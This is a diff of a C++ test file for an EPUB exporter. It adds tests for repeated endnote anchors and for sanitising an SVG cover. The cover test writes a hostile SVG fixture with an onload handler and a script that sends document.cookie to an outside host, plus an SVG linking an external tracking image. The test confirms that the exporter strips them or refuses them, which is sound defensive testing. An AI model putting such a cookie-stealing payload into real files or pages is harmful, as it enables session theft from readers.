@@ -1,7 +1,6 @@
 // A chapter with a drop capital, a right-to-left paragraph, marked runs, an emoji and a page
 // colour kept to chapters, packed as an EPUB and held against epubcheck; emoji over many chapters.
 #include <gtest/gtest.h>
-
 #include <unistd.h>
 
 #include <filesystem>
@@ -65,7 +64,8 @@ class EpubTextPackage : public ::testing::Test {
     model::TextRun caps = run("harbour master");
     caps.small_caps = true;
     caps.underline = true;
-    model::Paragraph hebrew = paragraph({run("\u05E9\u05DC\u05D5\u05DD \u05E2\u05DC \u05D4\u05E0\u05DE\u05DC")});
+    model::Paragraph hebrew =
+        paragraph({run("\u05E9\u05DC\u05D5\u05DD \u05E2\u05DC \u05D4\u05E0\u05DE\u05DC")});
     hebrew.text_direction = "rtl";
     chapter.nodes = {
         paragraph({run("\u201CNight fell over the quay, and "), red, run(" swung in the wind.")}),
@@ -146,7 +146,8 @@ TEST_F(EpubTextPackage, MarkedTextPassesEpubcheckAndCarriesItsClasses) {
   EXPECT_NE(text->find("<img class=\"sorvel-emoji\" src=\"images/emoji/"), std::string::npos);
   auto navigation = zip->read("OEBPS/toc.xhtml");
   ASSERT_TRUE(navigation);
-  EXPECT_NE(navigation->find("class=\"sorvel-emoji\""), std::string::npos) << "the title's anchor as a picture";
+  EXPECT_NE(navigation->find("class=\"sorvel-emoji\""), std::string::npos)
+      << "the title's anchor as a picture";
 }
 
 // Many chapters sharing their emoji: every picture a page shows is packed once, and only those.
@@ -158,7 +159,8 @@ TEST_F(EpubTextPackage, EmojiOfManyChaptersArePackedOnceEach) {
     model::Chapter chapter = std::get<model::Chapter>(book.sections[0]);
     chapter.id = "c" + std::to_string(n);
     chapter.title = "Chapter " + std::to_string(n);
-    chapter.nodes.push_back(paragraph({run(std::string("Waves ") + faces[n % 4] + " and " + faces[(n + 1) % 4])}));
+    chapter.nodes.push_back(
+        paragraph({run(std::string("Waves ") + faces[n % 4] + " and " + faces[(n + 1) % 4])}));
     sections.emplace_back(std::move(chapter));
   }
   book.sections = std::move(sections);
@@ -172,7 +174,8 @@ TEST_F(EpubTextPackage, EmojiOfManyChaptersArePackedOnceEach) {
   for (int n = 0; n < 20; ++n) {
     auto text = zip->read("OEBPS/chapter_" + std::to_string(n) + ".xhtml");
     ASSERT_TRUE(text);
-    for (auto at = text->find("src=\"images/emoji/"); at != std::string::npos; at = text->find("src=\"images/emoji/", at + 1))
+    for (auto at = text->find("src=\"images/emoji/"); at != std::string::npos;
+         at = text->find("src=\"images/emoji/", at + 1))
       shown.insert(text->substr(at + 5, text->find('"', at + 5) - at - 5));
   }
   for (const auto& entry : zip->entries())
@@ -189,7 +192,8 @@ TEST_F(EpubTextPackage, EndnoteReferencesResolveInTheirChapterAndOnTheNotesPage)
   near.endnote_ref = "e1";
   model::TextRun far = run("2");
   far.endnote_ref = "e2";
-  chapter.nodes.push_back(paragraph({run("The tide turned"), near, run(" and the bell rang"), far, run(".")}));
+  chapter.nodes.push_back(
+      paragraph({run("The tide turned"), near, run(" and the bell rang"), far, run(".")}));
   model::EndnoteNode here;
   here.id = "e1";
   here.marker = "1";
@@ -211,10 +215,12 @@ TEST_F(EpubTextPackage, EndnoteReferencesResolveInTheirChapterAndOnTheNotesPage)
   auto text = zip->read("OEBPS/chapter_0.xhtml");
   ASSERT_TRUE(text);
   for (const char* markup : {
-           "<sup><a class=\"noteref\" epub:type=\"noteref\" href=\"#en-e1\" role=\"doc-noteref\">1</a></sup>\n",
+           "<sup><a class=\"noteref\" epub:type=\"noteref\" href=\"#en-e1\" "
+           "role=\"doc-noteref\">1</a></sup>\n",
            "<sup><a class=\"noteref\" epub:type=\"noteref\" href=\"endnotes.xhtml#en-e2\" "
            "role=\"doc-noteref\">2</a></sup>\n",
-           "<li id=\"en-e1\"><p>At the end of the chapter. <a href=\"#enref-e1\" role=\"doc-backlink\">[back]</a>",
+           "<li id=\"en-e1\"><p>At the end of the chapter. <a href=\"#enref-e1\" "
+           "role=\"doc-backlink\">[back]</a>",
        })
     EXPECT_NE(text->find(markup), std::string::npos) << markup << "\n---\n" << *text;
   EXPECT_EQ(text->find("At the end of the book."), std::string::npos);
@@ -224,6 +230,52 @@ TEST_F(EpubTextPackage, EndnoteReferencesResolveInTheirChapterAndOnTheNotesPage)
                         "role=\"doc-backlink\">[back]</a>"),
             std::string::npos)
       << *notes;
+}
+
+// Two endnote blocks of one id, at a chapter's end and (across two chapters) at the book's end:
+// every note is printed, the repeated one under an anchor of its own, each marker links to its
+// own note and each note back to its own marker.
+TEST_F(EpubTextPackage, ARepeatedEndnoteIdLosesNoNoteAndEachMarkerFindsItsOwn) {
+  auto note = [](const char* id, const char* marker, const char* content, const char* placement) {
+    model::EndnoteNode n;
+    n.id = id;
+    n.marker = marker;
+    n.content = content;
+    n.placement = placement;
+    return n;
+  };
+  auto& first = std::get<model::Chapter>(book.sections[0]);
+  first.nodes.push_back(note("n", "1", "First chapter note.", "chapter_end"));
+  first.nodes.push_back(note("n", "2", "Second chapter note.", "chapter_end"));
+  first.nodes.push_back(note("b", "3", "First book note.", "book_end"));
+  model::Chapter second;
+  second.id = "c2";
+  second.title = "The Tide";
+  second.chapter_number = 2;
+  second.nodes = {paragraph({run("Out it went.")}), note("b", "4", "Second book note.", "book_end")};
+  book.sections.push_back(second);
+
+  const auto file = write("repeated-notes.epub");
+  ASSERT_TRUE(file);
+  expect_clean(*file);
+  auto zip = archive::ZipArchive::open_file(*file);
+  ASSERT_TRUE(zip) << zip.error();
+  const auto one = zip->read("OEBPS/chapter_0.xhtml");
+  const auto two = zip->read("OEBPS/chapter_1.xhtml");
+  const auto notes = zip->read("OEBPS/endnotes.xhtml");
+  ASSERT_TRUE(one && two && notes);
+  const std::vector<std::pair<const std::string*, std::string>> expected = {
+      {&*one, "<sup id=\"enref-n\"><a class=\"noteref\" epub:type=\"noteref\" href=\"#en-n\""},
+      {&*one, "<sup id=\"enref-n-2\"><a class=\"noteref\" epub:type=\"noteref\" href=\"#en-n-2\""},
+      {&*one, "<li id=\"en-n\"><p>First chapter note. <a href=\"#enref-n\""},
+      {&*one, "<li id=\"en-n-2\"><p>Second chapter note. <a href=\"#enref-n-2\""},
+      {&*one, "<sup id=\"enref-b\"><a class=\"noteref\" epub:type=\"noteref\" href=\"endnotes.xhtml#en-b\""},
+      {&*two,
+       "<sup id=\"enref-b-2\"><a class=\"noteref\" epub:type=\"noteref\" href=\"endnotes.xhtml#en-b-2\""},
+      {&*notes, "<li id=\"en-b\"><p>First book note. <a href=\"chapter_0.xhtml#enref-b\""},
+      {&*notes, "<li id=\"en-b-2\"><p>Second book note. <a href=\"chapter_1.xhtml#enref-b-2\""},
+  };
+  for (const auto& [text, markup] : expected) EXPECT_NE(text->find(markup), std::string::npos) << markup;
 }
 
 // A design that names the handwriting face embeds it as one of its own fonts, beside the copy
@@ -270,11 +322,13 @@ TEST_F(EpubTextPackage, ExceptionWordAcrossRunsKeepsItsSpan) {
   ASSERT_TRUE(zip) << zip.error();
   auto text = zip->read("OEBPS/chapter_0.xhtml");
   ASSERT_TRUE(text);
-  const std::string open = "<span class=\"keep-word\" style=\"hyphens:none;-webkit-hyphens:none;white-space:nowrap\">";
+  const std::string open =
+      "<span class=\"keep-word\" style=\"hyphens:none;-webkit-hyphens:none;white-space:nowrap\">";
   for (const std::string& markup : {
            "<span class=\"drop-cap-letter\">H</span>" + open + "arbour</span> lights",
            "The " + open + "har<span id=\"idx-quay\"></span>bour</span>; the tide, the " + open +
-               "har<a class=\"noteref\" epub:type=\"noteref\" href=\"#fn-n1\" role=\"doc-noteref\"><sup>n1</sup></a>"
+               "har<a class=\"noteref\" epub:type=\"noteref\" href=\"#fn-n1\" "
+               "role=\"doc-noteref\"><sup>n1</sup></a>"
                "bour</span> wall.",
        })
     EXPECT_NE(text->find(markup), std::string::npos) << markup << "\n---\n" << *text;
@@ -334,6 +388,40 @@ TEST_F(EpubTextPackage, CoverAndPicturesComeFromTheAssetsTheBookNames) {
     EXPECT_NE(entry.name, "OEBPS/cover.xhtml");
     EXPECT_FALSE(entry.name.starts_with("OEBPS/images/")) << entry.name;
   }
+}
+
+// An author's drawing as the cover: packed without its script or event attributes, and epubcheck
+// takes the package; a drawing that reaches outside itself stops the export with a clear text.
+TEST_F(EpubTextPackage, ADrawnCoverRunsNoScriptInTheReadingSystem) {
+  fs::create_directories(folder / "assets");
+  std::ofstream(folder / "assets" / "cover.svg", std::ios::binary)
+      << "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"60\" height=\"90\" onload=\"steal()\">"
+         "<script>fetch('https://example.org/?'+document.cookie)</script>"
+         "<rect width=\"60\" height=\"90\" fill=\"#246\"/></svg>";
+  book.assets = {{"cov", "cover.svg", "image/svg+xml", "A drawn harbour", std::nullopt, std::nullopt}};
+  book.metadata.cover_image_asset_id = "cov";
+  const auto file = write("drawn.epub");
+  ASSERT_TRUE(file);
+  expect_clean(*file);
+  auto zip = archive::ZipArchive::open_file(*file);
+  ASSERT_TRUE(zip) << zip.error();
+  const auto packed = zip->read("OEBPS/images/cover.svg");
+  ASSERT_TRUE(packed);
+  EXPECT_EQ(packed->find("script"), std::string::npos) << *packed;
+  EXPECT_EQ(packed->find("onload"), std::string::npos) << *packed;
+  EXPECT_NE(packed->find("<rect"), std::string::npos) << *packed;
+
+  std::ofstream(folder / "assets" / "cover.svg", std::ios::binary | std::ios::trunc)
+      << "<svg xmlns=\"http://www.w3.org/2000/svg\" xmlns:xlink=\"http://www.w3.org/1999/xlink\">"
+         "<image xlink:href=\"https://example.org/track.png\" width=\"60\" height=\"90\"/></svg>";
+  EpubPackageRequest request;
+  request.book = &book;
+  request.project = folder;
+  request.output = folder / "linked.epub";
+  EXPECT_EQ(write_epub_package(request).error(),
+            "The drawing cover.svg cannot go into the EPUB: it cannot be read, or it refers to files or "
+            "addresses outside itself. Replace it with a drawing that holds everything it shows.");
+  EXPECT_FALSE(fs::exists(request.output));
 }
 
 }  // namespace
